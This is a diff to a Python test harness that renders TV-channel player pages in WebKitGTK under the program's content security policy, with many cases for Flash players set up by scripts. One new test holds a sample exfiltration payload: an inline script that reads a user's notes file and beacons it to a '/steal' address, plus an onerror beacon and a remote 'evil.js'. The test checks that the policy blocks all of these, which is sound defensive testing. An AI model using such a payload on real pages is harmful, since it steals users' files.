@@ -11,9 +11,12 @@ Each player line is written into a player page exactly as the program writes
 "TV.htm" (script line, style line, the line, CR LF after each), with the
 script beside it, and loaded with the program's fragment (page=, video=,
 frame=) into a WebKitGTK view of the browser area's size, in a window on a
-virtual desktop, with the program's charset. The view reaches the web only
-through the loopback fixture site, whose request log is the witness of what
-was fetched.
+virtual desktop, with the program's charset. The pages are served as the
+program serves its own: under its scheme, registered as local, every
+response with the program's content security policy (read from its header)
+and "nosniff", so nothing of the channel's line runs; only the player script
+does. The view reaches the web only through the loopback fixture site, whose
+request log is the witness of what was fetched.
 
 The engine runs in a child process (this file with --render), since GTK must
 meet its X server when it is first imported. The child loads the pages one
@@ -25,6 +28,7 @@ what the site answers.
 
 import json
 import os
+import re
 import shutil
 import subprocess
 import sys
@@ -39,6 +43,8 @@ from layout import PLAYER_PAGE_HEAD
 from virtual_desktop import require_gi_python
 
 SCRIPT = os.path.join(SOURCE_DIR, "assets", "js000000.js")
+POLICY_HEADER = os.path.join(SOURCE_DIR, "platform", "web", "LocalPagePolicy.h")
+LOCAL_SCHEME = "zirta"
 DEMO_VIDEO = os.path.join(SOURCE_DIR, "tools", "fixture_site", "demo.webm")
 FLASH = "application/x-shockwave-flash"
 NOTICE_TEXT = "Этот канал показывает видео через Flash, который больше не поддерживается."
@@ -88,6 +94,18 @@ def program_video(src):
             'style="display:block;background:#000"></video>' % src)
 
 
+def local_page_policy():
+    """The policy the program sends with its local pages: the string
+    literals (joined, as the compiler joins them) that LocalPagePolicy is
+    initialised with."""
+    with open(POLICY_HEADER, encoding="utf-8") as f:
+        text = f.read()
+    declaration = re.search(r"\bLocalPagePolicy\s*=((?:\s*\"(?:[^\"\\\n]|\\.)*\")+)\s*;", text)
+    if declaration is None:
+        raise AssertionError("no LocalPagePolicy string in %s" % POLICY_HEADER)
+    return "".join(json.loads(literal) for literal in re.findall(r'"(?:[^"\\]|\\.)*"', declaration.group(1)))
+
+
 def fragment(page=None, video=None, frame=None):
     """The fragment the program appends to the player page's address."""
     fields = [(k, v) for k, v in (("page", page), ("video", video), ("frame", frame)) if v is not None]
@@ -110,6 +128,8 @@ FP = 'data="http://tv.example/fp/flowplayer-3.2.7.swf" width="590" height="330"'
 UPPOD = 'data="http://tv.example/uppod/uppod.swf" width="590" height="330"'
 OSMF = 'data="http://tv.example/osmf/StrobeMediaPlayback.swf" width="590" height="330"'
 FULL = (590, 330)
+# The fixture site's stream.
+DEMO = "http://tv.example/video/demo.webm"
 
 
 def video(src, size=FULL):
@@ -279,6 +299,82 @@ CASES = [
      [dead("https://tv.example/ru/tv/channel-9")], ["cdn.example:443"]),
     ("player wrapped in the page's own markup", '<div class="player">' + obj(SWF, flashvars("file=http://cdn.example/w.mp4")) + "</div>",
      None, ["div", video("http://cdn.example/w.mp4")], ["http://cdn.example/w.mp4"]),
+
+    # Players the line's scripts would have built, read from the scripts'
+    # text: none of the line's script runs under the page's policy.
+    ("document.write of a literal embed",
+     "<script type=\"text/javascript\">document.write('" + embed(
+         'src="http://tv.example/jw/player.swf" width="590" height="330" '
+         'flashvars="file=http://tv.example/video/demo.webm&autostart=true"') + "');</script>", None,
+     [video(DEMO)], [DEMO]),
+    ("document.writeln of concatenated literals over several calls",
+     "<script>document.writeln('<object type=\"" + FLASH + "\" data=\"/jw/' + 'player.swf\" width=\"' + 480"
+     " + '\" height=\"270\">'); document.writeln('<param name=\"flashvars\" value=\"file=' + '../../video/'"
+     " + \"demo.webm\" + '&amp;autostart=true\">'); document.writeln('<\\/object>'); // it's flash</script>",
+     fragment(channel(50)), [video(DEMO, (480, 270))], [DEMO]),
+    ("swfobject.embedSWF, flashvars an object literal",
+     '<script type="text/javascript" src="http://tv.example/js/swfobject.js"></script>'
+     '<div id="tvplayer"><a href="http://www.adobe.com/go/getflashplayer">Flash</a></div>'
+     '<script type="text/javascript">swfobject.embedSWF("http://tv.example/jw/player.swf", "tvplayer", "640", "360",'
+     ' "9.0.0", false, {file: "http://tv.example/video/demo.webm", autostart: true, \'skin\': "/skins/dark.zip",},'
+     ' {allowfullscreen: "true", wmode: "opaque"}, {id: "tv"});</script>', None,
+     [video(DEMO, (640, 360)), "script"], [DEMO]),
+    ("swfobject.embedSWF, flashvars a string among the params",
+     "<div id='p'></div><script>swfobject.embedSWF('/uppod/uppod.swf', 'p', 600, 340, '10', '/expressInstall.swf',"
+     " {}, {bgcolor: '#000000', flashvars: 'm=video&file=/video/demo.webm'})</script>", fragment(channel(51)),
+     [video(DEMO, (600, 340)), "script"], [DEMO]),
+    ("swfobject.embedSWF in place of a literal player written as its alternative content",
+     '<div id="alt">' + obj(SWF, flashvars("streamer=rtmp://live.example/app&amp;file=ch")) + "</div>"
+     "<script>swfobject.embedSWF('http://tv.example/player/player.swf', 'alt', '590', '330', '9', false,"
+     " 'file=http%3A%2F%2Ftv.example%2Fvideo%2Fdemo.webm')</script>", None,
+     [video(DEMO), "script"], [DEMO]),
+    ("SWFObject with addParam and addVariable",
+     '<div id="flashcontent">Flash</div><script type="text/javascript">'
+     'var so = new SWFObject("http://tv.example/fp/player.swf", "mpl", "590", "330", "9", "#000000");'
+     ' so.addParam("allowfullscreen", "true"); so.addVariable("file", "http://tv.example/video/demo.webm");'
+     ' so.addVariable("autostart", "true"); so.write("flashcontent");</script>', None,
+     ["div", video(DEMO), "script"], [DEMO]),
+    ("JW Player's set-up naming its flash player",
+     '<div id="container">...</div><script>jwplayer("container").setup({flashplayer: "/jwplayer/player.swf",'
+     ' file: "/video/demo.webm", height: 330, width: 590, provider: "http"});</script>', fragment(channel(52)),
+     [video(DEMO), "script"], [DEMO]),
+    ("Flowplayer's set-up with its configuration",
+     "<a id=\"player\"></a><script>flowplayer(\"player\", \"http://tv.example/fp/flowplayer-3.2.7.swf\","
+     " {clip: {url: 'http://tv.example/video/demo.webm', autoPlay: true}, plugins: {controls: null}});</script>", None,
+     ["a", video(DEMO), "script"], [DEMO]),
+    ("innerHTML of an element set to a literal embed",
+     "<div id=\"tv\"></div><script>document.getElementById(\"tv\").innerHTML = '<embed src=\"http://tv.example/p.swf\""
+     " flashvars=\"file=http://tv.example/video/demo.webm\" width=\"400\" height=\"300\">'</script>", None,
+     ["div", video(DEMO, (400, 300)), "script"], [DEMO]),
+    # What a script computes is not known: the player names no stream, and
+    # no address half known is asked for.
+    ("document.write with the stream's name in a variable",
+     "<script>var name = 'demo'; document.write('" + embed(
+         'src="http://tv.example/jw/player.swf" width="590" height="330" '
+         'flashvars="autostart=true&file=http://tv.example/video/\' + name + \'.webm"') + "');</script>",
+     fragment(channel(53)), [notice(channel(53))], []),
+    ("document.write with the address built by a function call",
+     "<script>document.write('<embed type=\"" + FLASH + "\" src=\"http://tv.example/jw/player.swf\" flashvars=\"file='"
+     " + streamOf('demo.webm') + '\">')</script>", None, [notice("http://tv.example/")], []),
+    ("document.write of a template with a substitution",
+     "<script>document.write(`<embed type=\"" + FLASH + "\" src=\"http://tv.example/p.swf\""
+     " flashvars=\"file=${base}/demo.webm\">`)</script>", fragment(channel(54)), [notice(channel(54))], []),
+    ("swfobject.embedSWF with the file built by a function call",
+     '<div id="p"></div><script>swfobject.embedSWF("http://tv.example/jw/player.swf", "p", "590", "330", "9", false,'
+     ' {file: streamOf("demo"), autostart: true});</script>', None, [notice("http://tv.example/"), "script"], []),
+    ("SWFObject with the address in a variable",
+     '<div id="fc"></div><script>var f = "http://tv.example/video/demo.webm";'
+     ' var so = new SWFObject("http://tv.example/fp/player.swf", "mpl", "590", "330", "9");'
+     ' so.addVariable("file", f); so.write("fc");</script>', fragment(channel(55)),
+     ["div", notice(channel(55)), "script"], []),
+    # Not a player set-up at all.
+    ("a script of another type",
+     "<div id=\"tv\"></div><script type=\"text/template\">document.getElementById('tv').innerHTML = '" + embed(
+         'src="http://tv.example/p.swf" flashvars="file=http://tv.example/video/demo.webm"') + "'</script>", None,
+     ["div", "script"], []),
+    ("JW Player's set-up with no flash about it",
+     '<div id="c"></div><script>jwplayer("c").setup({file: "http://tv.example/video/demo.webm"});</script>', None,
+     ["div", "script"], []),
 
     # Named, but nothing the engine plays: nothing is fetched.
     ("JW Player: an RTMP streamer makes file a name on the server",
@@ -491,13 +587,20 @@ def expected_summary(shown):
 # The engine's side: run as a child process on the virtual desktop.
 
 
+# What the program's scheme names its files' types by: no charset, so a page
+# is read in the view's default code page.
+LOCAL_CONTENT_TYPES = {".htm": "text/html", ".html": "text/html", ".js": "text/javascript",
+                       ".css": "text/css", ".txt": "text/plain", ".jpg": "image/jpeg", ".png": "image/png"}
+
+
 def render_job(job_path):
     """Loads each page of the job in one web view, runs its steps and writes
     what they read back, as JSON, to the job's output file."""
     import gi
     gi.require_version("Gtk", "3.0")
     gi.require_version("WebKit2", "4.1")
-    from gi.repository import GLib, Gtk, WebKit2
+    gi.require_version("Soup", "3.0")
+    from gi.repository import Gio, GLib, Gtk, Soup, WebKit2
 
     with open(job_path) as f:
         job = json.load(f)
@@ -510,6 +613,34 @@ def render_job(job_path):
         with direct.open(request, timeout=30) as reply:
             return json.loads(reply.read().decode())
 
+    served = os.path.realpath(job["served"])
+
+    def serve(request):
+        """The program's scheme: the files under the job's folder and nothing
+        else, each with the program's headers."""
+        address = urllib.parse.urlsplit(request.get_uri())
+        path = os.path.realpath(urllib.parse.unquote(address.path))
+        data = None
+        if address.netloc in ("", "localhost") and path.startswith(served + os.sep) and os.path.isfile(path):
+            with open(path, "rb") as f:
+                data = f.read()
+        if data is None:
+            request.finish_error(GLib.Error.new_literal(Gio.io_error_quark(), "No such page",
+                                                        int(Gio.IOErrorEnum.NOT_FOUND)))
+            return
+        response = WebKit2.URISchemeResponse.new(Gio.MemoryInputStream.new_from_bytes(GLib.Bytes.new(data)),
+                                                 len(data))
+        content_type = LOCAL_CONTENT_TYPES.get(os.path.splitext(path)[1].lower(), "application/octet-stream")
+        response.set_content_type(content_type)
+        # The headers stand for the response's own, its type too: without
+        # it, "nosniff" would refuse the player script.
+        headers = Soup.MessageHeaders.new(Soup.MessageHeadersType.RESPONSE)
+        headers.append("Content-Type", content_type)
+        headers.append("Content-Security-Policy", job["policy"])
+        headers.append("X-Content-Type-Options", "nosniff")
+        response.set_http_headers(headers)
+        request.finish_with_response(response)
+
     settings = WebKit2.Settings()
     # As the program's view: pages without a charset are in code page 1251,
     # and local pages reach no other local file.
@@ -517,6 +648,9 @@ def render_job(job_path):
     settings.set_allow_file_access_from_file_urls(False)
     settings.set_allow_universal_access_from_file_urls(False)
     view = WebKit2.WebView(settings=settings, is_ephemeral=True)
+    context = view.get_context()
+    context.register_uri_scheme(LOCAL_SCHEME, serve)
+    context.get_security_manager().register_uri_scheme_as_local(LOCAL_SCHEME)
     # A real window: WebKit holds back media in a page that is not shown.
     window = Gtk.Window()
     window.set_default_size(590, 330)
@@ -682,20 +816,28 @@ class PlayerScriptTest(DesktopAndSiteTest):
 
     @classmethod
     def setUpClass(cls):
-        cls.python = require_gi_python("python3-gi and gir1.2-webkit2-4.1 are",
-                                       ("Gtk", "3.0"), ("WebKit2", "4.1"))
+        cls.python = require_gi_python("python3-gi, gir1.2-webkit2-4.1 and gir1.2-soup-3.0 are",
+                                       ("Gtk", "3.0"), ("WebKit2", "4.1"), ("Soup", "3.0"))
         super().setUpClass()
 
-    def page(self, line, frag=None, steps=()):
+    def page(self, line, frag=None, steps=(), beside=None):
         """A player page for the line (bytes) in a folder of its own with the
-        script beside it, and the steps to run on it."""
-        directory = os.path.join(self.scratch, "канал %d #" % len(os.listdir(self.scratch)))
+        script (and the files of beside, name to bytes) beside it, and the
+        steps to run on it."""
+        # Only what is under "pages" is served.
+        pages = os.path.join(self.scratch, "pages")
+        os.makedirs(pages, exist_ok=True)
+        directory = os.path.join(pages, "канал %d #" % len(os.listdir(pages)))
         os.makedirs(directory)
         shutil.copy(SCRIPT, os.path.join(directory, "js000000.js"))
+        for name, data in (beside or {}).items():
+            with open(os.path.join(directory, name), "wb") as f:
+                f.write(data)
         path = os.path.join(directory, "TV.htm")
         with open(path, "wb") as f:
             f.write(PLAYER_PAGE_HEAD + line + b"\r\n")
-        uri = "file://" + urllib.parse.quote(path) + ("#" + frag if frag else "")
+        # As the program names its local pages.
+        uri = LOCAL_SCHEME + "://" + urllib.parse.quote(path) + ("#" + frag if frag else "")
         return {"uri": uri, "steps": [list(s) for s in steps]}
 
     def render(self, pages):
@@ -705,7 +847,8 @@ class PlayerScriptTest(DesktopAndSiteTest):
         output = os.path.join(self.scratch, "results.json")
         with open(job, "w") as f:
             json.dump({"pages": pages, "probe": PROBE, "output": output,
-                       "control": self.site.proxy_url + "/__control/"}, f)
+                       "control": self.site.proxy_url + "/__control/",
+                       "served": os.path.join(self.scratch, "pages"), "policy": local_page_policy()}, f)
         env = self.desktop.env(self.site.env())
         # https too goes to the loopback site (which refuses tunnels), so no
         # address of these pages is ever looked up or reached elsewhere.
@@ -800,6 +943,31 @@ class PlayerScriptTest(DesktopAndSiteTest):
         result = self.render([self.page(line, fragment(channel(0)), steps)])[0]
         self.check_shown(result["shown"], shown)
         self.check_played(result["probes"][0])
+
+    def test_line_scripts_neither_run_nor_send(self):
+        # The line reads the user's file beside the page and sends it away:
+        # from an inline script, an event attribute and a script of the web.
+        # Its script-built player beside them plays; nothing else is asked
+        # for, then or once the broken picture has failed.
+        secret = "my notes: the door code is 4711"
+        line = ("<script>var x=new XMLHttpRequest();x.open('GET','notes.txt',false);x.send();"
+                "new Image().src='http://tv.example/steal?'+encodeURIComponent(x.responseText)</script>"
+                "<img src=x onerror=\"new Image().src='http://tv.example/steal2'\">"
+                '<script src="http://tv.example/evil.js"></script>'
+                '<div id="p"></div><script>swfobject.embedSWF("http://tv.example/jw/player.swf", "p", "590", "330",'
+                ' "9", false, {file: "http://tv.example/video/demo.webm"})</script>')
+        shown = ["img", "script", video(DEMO), "script"]
+        pictures_done = "[...document.images].every((image) => image.complete)"
+        steps = [shown_step(shown, [DEMO]), wait_step(PLAYED, "the video to play", PLAY_TIMEOUT),
+                 wait_step(pictures_done, "the broken picture to fail"), ["probe", PLAY_PROBE]]
+        page = self.page(line.encode(), fragment(channel(3)), steps, beside={"notes.txt": secret.encode()})
+        result = self.render([page])[0]
+        self.check_shown(result["shown"], shown)
+        self.check_played(result["probes"][0])
+        asked = [e["url"] for e in self.site.log()]
+        for path in ("/steal", "/steal2", "/evil.js"):
+            self.assertEqual([u for u in asked if urllib.parse.urlsplit(u).path == path], [], asked)
+        self.assertEqual(set(asked), {DEMO})
 
     def check_played(self, played, src="http://tv.example/video/demo.webm"):
         self.assertIsNotNone(played)
